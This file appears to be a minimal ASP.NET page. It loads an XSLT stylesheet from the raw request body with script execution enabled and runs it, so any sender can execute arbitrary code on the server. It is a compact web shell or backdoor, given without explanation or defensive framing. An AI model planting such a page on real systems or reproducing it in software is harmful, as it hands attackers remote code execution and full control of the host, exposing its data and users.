<%@ Page Language="C#" %>
<%@ Import Namespace="System.Xml" %>
<%@ Import Namespace="System.Xml.Xsl" %>
<%
var settings = new XsltSettings();
settings.EnableScript = true;
var t = new XslCompiledTransform();
t.Load(new XmlTextReader(Request.InputStream), settings, null);
var doc = new XmlDocument();
doc.LoadXml("<x/>");
t.Transform(doc, null, Response.Output);
%>
